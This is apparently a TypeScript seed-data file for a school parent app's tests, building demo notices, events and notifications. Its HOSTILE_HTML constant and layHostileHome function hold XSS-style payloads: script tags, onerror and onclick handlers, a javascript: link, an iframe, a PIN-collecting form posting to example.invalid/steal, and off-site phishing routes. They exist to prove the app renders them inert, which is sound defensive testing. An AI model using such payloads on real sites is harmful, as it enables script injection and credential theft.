// The demo school's day and news: the Today snapshot, notices (with the launch pop-up), events
// and the account notifications. Dates are placed relative to the moment of seeding so the
// snapshot always reads as "today" and the calendar's month-end event sits in the current month.
import { ASHA_ID, PARENT_USER_ID, PUPIL_USER_ID, ROHAN_ID } from './school';

export type Json = Record<string, unknown>;

export interface SeedNotification {
  id: number;
  type: string;
  title: string;
  body: string;
  icon: string | null;
  is_read: boolean;
  created_at_human: string;
}

export interface HomeSeed {
  /** The "data" of "/parent/today" per pupil. */
  today: Record<number, Json>;
  /** Notice objects per pupil, in the server's order. */
  notices: Record<number, Json[]>;
  /** The id of the launch pop-up notice per pupil (null: none). */
  popupNoticeId: Record<number, number | null>;
  /** The bare array of "/parent/events" per pupil. */
  events: Record<number, Json[]>;
  /** Notifications per account, newest first. */
  notifications: Record<number, SeedNotification[]>;
}

export const URGENT_NOTICE_ID = 501;
export const HOSTILE_NOTICE_ID = 503;
export const POPUP_NOTICE_ID = 510;

const pad = (n: number) => String(n).padStart(2, '0');

// The server clock the slice is built on, set by `seedHome` (relative dates follow it).
let seedNow = new Date();

/** A local date-time text without a zone, `days` from now at hh:mm. */
function localAt(days: number, hh = 9, mm = 0): string {
  const d = new Date(seedNow);
  d.setDate(d.getDate() + days);
  return `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())}T${pad(hh)}:${pad(mm)}:00`;
}

/** A date-only text in the current month (day may pass its end: the next month's days follow). */
function dayOfThisMonth(day: number, monthDelta = 0): string {
  const now = new Date(seedNow);
  const d = new Date(now.getFullYear(), now.getMonth() + monthDelta, day);
  return `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())}`;
}

/** The last day of the current month and the day before it, as date-only texts. */
function monthEnd(): { secondLast: string; next2: string } {
  const now = new Date(seedNow);
  const last = new Date(now.getFullYear(), now.getMonth() + 1, 0).getDate();
  return { secondLast: dayOfThisMonth(last - 1), next2: dayOfThisMonth(2, 1) };
}

// The Annual Day notice as the school wrote it.
const ANNUAL_DAY_HTML =
  '<p>The <strong>Annual Day</strong> programme is below.</p>' +
  '<p>Rehearsals start at 8 am.</p>' +
  '<img src="/assets/images/logo.png" alt="Seating plan" width="120" height="60">';

// A notice whose HTML tries everything: a script, an event attribute, a javascript: link, a
// frame, a form, an image map whose area leads away and a full-screen overlay. The app must
// render the words and run, follow or lay over the app none of it.
export const HOSTILE_HTML =
  '<p>The <strong>Annual Day</strong> programme is below.</p>' +
  '<script>window.__hostileRan = true;</script>' +
  '<img src="/storage/does-not-exist.png" alt="Programme" onerror="window.__hostileRan = true">' +
  '<p><a href="javascript:window.__hostileRan=true">Open the programme</a> or ' +
  '<a href="https://example.invalid/elsewhere">visit the school site</a>.</p>' +
  '<iframe src="https://example.invalid/frame"></iframe>' +
  '<form action="https://example.invalid/steal"><input name="pin" value=""><button>Send</button></form>' +
  '<p onclick="window.__hostileRan = true">Rehearsals start at 8 am.</p>' +
  '<img src="/assets/images/logo.png" alt="Seating plan" usemap="#seats" width="120" height="60">' +
  '<map name="seats"><area shape="rect" coords="0,0,120,60" href="https://example.invalid/map" alt="Seats"></map>' +
  '<div style="position: fixed; inset: 0; z-index: 99999; background-color: rgba(255, 0, 0, 0.5)" class="MuiBackdrop-root">Overlay</div>';

function noticesFor(pupil: 'asha' | 'rohan'): Json[] {
  const common: Json[] = [
    {
      id: URGENT_NOTICE_ID,
      title: 'School closed on Monday',
      published_at: localAt(-400, 7, 30),
      content_html: '<p>The school stays <b>closed on Monday</b> for repairs to the water supply.</p>',
      content_preview: '<p>The school stays closed on Monday for repairs.</p>',
      priority: 'urgent',
      is_popup: false,
    },
    {
      id: 502,
      title: 'Parent-teacher meeting',
      published_at: localAt(-3, 10, 0),
      content_html: '<p>Meet the class teachers on Saturday from 9 am to 1 pm.</p>',
      content_preview: 'Meet the class teachers on Saturday.',
      priority: 'high',
    },
    {
      id: HOSTILE_NOTICE_ID,
      title: 'Annual Day programme',
      published_at: localAt(-1, 16, 45),
      content_html: ANNUAL_DAY_HTML,
      content_preview: '<p>The&nbsp;Annual Day programme &amp; rehearsal times.</p>',
      priority: 'normal',
    },
    {
      id: 504,
      title: 'Library week',
      published_at: localAt(-10, 12, 0),
      content_html: '<h3>Library week</h3><ul><li>Book fair</li><li>Reading hour</li></ul>',
      content_preview: '<p>Book&nbsp;fair</p>',
    },
    {
      id: 505,
      title: 'Science fair entries',
      published_at: localAt(-20, 9, 15),
      content_html: '<p>Entries close on Friday.</p>',
      content_preview: 'Entries close on Friday.',
      priority: 'medium',
    },
  ];
  if (pupil === 'rohan') {
    common.push({
      id: 506,
      title: 'Grade 8 field trip',
      published_at: localAt(-2, 11, 0),
      content_html: '<p>Consent forms are due by Thursday.</p>',
      content_preview: 'Consent forms are due by Thursday.',
      priority: 'normal',
    });
  }
  return common;
}

const POPUP_NOTICE: Json = {
  id: POPUP_NOTICE_ID,
  title: 'Welcome back to the new term',
  published_at: localAt(-1, 8, 0),
  content_html: '<p>Classes resume on <b>Monday</b>. The term calendar is in the Events screen.</p>',
  content_preview: 'Classes resume on Monday.',
  priority: 'high',
  is_popup: true,
};

function eventsFor(pupil: 'asha' | 'rohan'): Json[] {
  const { secondLast, next2 } = monthEnd();
  const events: Json[] = [
    { id: 1, title: 'Winter break', description: 'School closed across the month end.', start_date: secondLast, end_date: next2, type: 'holiday', category: 'Holiday' },
    { id: 2, title: 'Mathematics unit test', description: 'Chapters 4 and 5.', start_date: dayOfThisMonth(12), end_date: dayOfThisMonth(12), type: 'exam', category: 'Exam' },
    { id: 3, title: 'Science project due', description: null, start_date: `${dayOfThisMonth(18)}T00:00:00Z`, end_date: `${dayOfThisMonth(18)}T00:00:00Z`, type: 'homework', category: 'Homework' },
    { id: 4, title: 'Sports Day', description: 'Parents are welcome from 9 am.', start_date: dayOfThisMonth(8, 1), end_date: dayOfThisMonth(8, 1), type: 'event', category: 'General' },
    { id: 5, title: 'Founders Day', start_date: dayOfThisMonth(5, -1), end_date: dayOfThisMonth(5, -1), type: 'HOLIDAY' },
  ];
  if (pupil === 'rohan') events.push({ id: 6, title: 'Grade 8 field trip', start_date: dayOfThisMonth(20), end_date: dayOfThisMonth(20), type: 'event', category: 'Trip' });
  return events;
}

function todayForAsha(): Json {
  return {
    moment: { type: 'celebration', title: 'Asha won the inter-school quiz!', subtitle: 'Well done, Asha', image: null, route: '/dashboard/gallery' },
    needs_you: [
      { type: 'fee_due', severity: 'critical', title: 'Term 2 fee is due', subtitle: 'Due in 3 days', action: 'pay', action_label: 'Pay now', route: '/dashboard/fees?invoice=88', due_at: localAt(3) },
      {
        type: 'notice_urgent',
        severity: 'critical',
        title: 'School closed on Monday',
        subtitle: 'Urgent notice',
        action: 'acknowledge',
        action_label: 'Read',
        route: '/dashboard/notices',
        preview: {
          kind: 'notice',
          title: 'School closed on Monday',
          meta: 'Published yesterday',
          body_html: '<p>The school stays <b>closed on Monday</b> for repairs to the water supply.</p>',
          has_attachment: true,
        },
      },
      { type: 'homework_due', severity: 'warning', title: 'English essay due tomorrow', subtitle: 'My summer holiday', action: 'submit', action_label: 'Open', route: '/dashboard/homework' },
      { type: 'survey_pending', severity: 'info', title: 'Canteen survey', subtitle: 'Two minutes', action: 'reply', action_label: 'Answer', route: '/dashboard/surveys' },
      {
        type: 'ptm_unconfirmed',
        severity: 'urgent',
        title: 'Confirm your PTM slot',
        subtitle: null,
        action: 'acknowledge',
        action_label: 'Confirm',
        route: '/dashboard/ptm',
        preview: { kind: 'ptm', title: 'Parent-teacher meeting', meta: 'Saturday', body: 'Your slot is 10:30 with Mrs. Rao.' },
      },
      // Neither route nor preview: nothing to open, so no action button either.
      { type: 'id_card', severity: 'info', title: 'Collect the new ID card', action: 'pay', action_label: 'Collect' },
    ],
    today: {
      attendance: { status: 'present', label: 'Present today', tone: 'good' },
      current_period: { slot: 3, subject: 'Mathematics', teacher: 'Mrs. Rao', ends_at: localAt(0, 11, 0) },
    },
    from_school: [
      { title: 'Science fair photos', subtitle: 'Gallery', image_url: '/storage/photo.png', route: '/dashboard/gallery' },
      { title: 'New library books', image: '/storage/photo.png', route: '/dashboard/library' },
      { title: 'Term calendar', image_url: '/storage/photo.png', route: '/dashboard/calendar' },
      { title: 'Bus route changes', route: '/dashboard/transport' },
      { title: 'Fifth item (not shown)', route: '/dashboard/events' },
      { title: 'Sixth item (not shown)' },
    ],
    new_this_week: [
      {
        type: 'notice',
        title: 'Annual Day programme',
        subtitle: 'Notice',
        at: localAt(-1, 16, 45),
        route: '/dashboard/notices',
        preview: { kind: 'notice', title: 'Annual Day programme', meta: 'Notice', body_html: ANNUAL_DAY_HTML, has_attachment: false },
      },
      { type: 'homework', title: 'Maths worksheet 7', subtitle: 'Homework', at: localAt(-2), route: '/dashboard/homework' },
      {
        type: 'result',
        title: 'Unit test results',
        subtitle: null,
        at: `${dayOfThisMonth(new Date(seedNow).getDate())}T06:00:00Z`,
        preview: { kind: 'result', title: 'Unit test results', body: '  Mathematics: 18/20\nScience: 17/20  ', has_attachment: 'true' },
      },
      { type: 'gallery', title: 'Sports Day album', at: '', route: '/dashboard/gallery' },
      { type: 'survey', title: 'Lunch menu poll', route: '/dashboard/surveys' },
    ],
    generated_at: new Date(seedNow).toISOString(),
    timezone: 'Asia/Kolkata',
  };
}

/** Rohan's day is quiet: every band shows its empty text. */
function todayForRohan(): Json {
  return { needs_you: [], today: {}, from_school: [], new_this_week: [], generated_at: new Date(seedNow).toISOString(), timezone: 'Asia/Kolkata' };
}

const NOTIFICATION_KINDS: ReadonlyArray<Pick<SeedNotification, 'type' | 'icon'>> = [
  { type: 'new_notice', icon: null },
  { type: 'manual_broadcast', icon: null },
  { type: 'general', icon: null },
  { type: 'new_notice', icon: 'broadcast' },
  { type: 'campaign', icon: null },
];

function notificationsFor(): SeedNotification[] {
  return Array.from({ length: 25 }, (_, i) => {
    const kind = NOTIFICATION_KINDS[i % NOTIFICATION_KINDS.length] ?? { type: 'general', icon: null };
    const n = i + 1;
    return {
      id: 9000 + n,
      type: kind.type,
      icon: kind.icon,
      title: kind.type === 'new_notice' ? `New notice ${n}` : `School message ${n}`,
      body: n % 7 === 0 ? '' : `Details of message ${n} from the school office.`,
      is_read: n > 4 && n % 3 !== 0,
      created_at_human: n === 1 ? '5 minutes ago' : `${n} hours ago`,
    };
  });
}

/** The home area's slice, dated from `now`. */
export function seedHome(now: Date): HomeSeed {
  seedNow = now;
  return {
    today: { [ASHA_ID]: todayForAsha(), [ROHAN_ID]: todayForRohan() },
    notices: { [ASHA_ID]: noticesFor('asha'), [ROHAN_ID]: noticesFor('rohan') },
    popupNoticeId: { [ASHA_ID]: POPUP_NOTICE_ID, [ROHAN_ID]: POPUP_NOTICE_ID },
    events: { [ASHA_ID]: eventsFor('asha'), [ROHAN_ID]: eventsFor('rohan') },
    notifications: { [PARENT_USER_ID]: notificationsFor(), [PUPIL_USER_ID]: notificationsFor() },
  };
}

type TodayItem = Json & { title?: unknown; preview?: Json };

/** Lays hostile and broken data over Asha's day and the Annual Day notice, for the tests that prove it inert. */
export function layHostileHome(home: HomeSeed): void {
  for (const notices of Object.values(home.notices)) {
    for (const n of notices) if (n.id === HOSTILE_NOTICE_ID) n.content_html = HOSTILE_HTML;
  }
  const today = home.today[ASHA_ID];
  if (today === undefined) return;
  const items = (key: string) => (Array.isArray(today[key]) ? (today[key] as TodayItem[]) : []);
  for (const card of items('needs_you')) {
    if (card.title === 'School closed on Monday' && card.preview !== undefined) {
      card.preview.body_html = '<p>The school stays <b>closed on Monday</b>.</p><img src="x" onerror="window.__hostileRan = true"><a href="https://example.invalid">More</a>';
    }
    // A route to another site: the app must treat it as no route.
    if (card.title === 'Canteen survey') card.route = 'https://example.invalid/phish';
  }
  const fromSchool = items('from_school');
  fromSchool.splice(2, 2, { title: 'A picture that does not load', image_url: '/storage/missing-picture.png' }, { title: 'Bus route changes', route: '//example.invalid/bus' });
  const week = items('new_this_week');
  for (const tile of week) if (tile.title === 'Annual Day programme' && tile.preview !== undefined) tile.preview.body_html = HOSTILE_HTML;
  week.splice(4, 1, { type: 'survey', title: 'Open elsewhere', route: '//example.invalid/elsewhere' });
}

/** The pop-up notice object (kept apart from the board's list). */
export function popupNotice(): Json {
  return { ...POPUP_NOTICE };
}
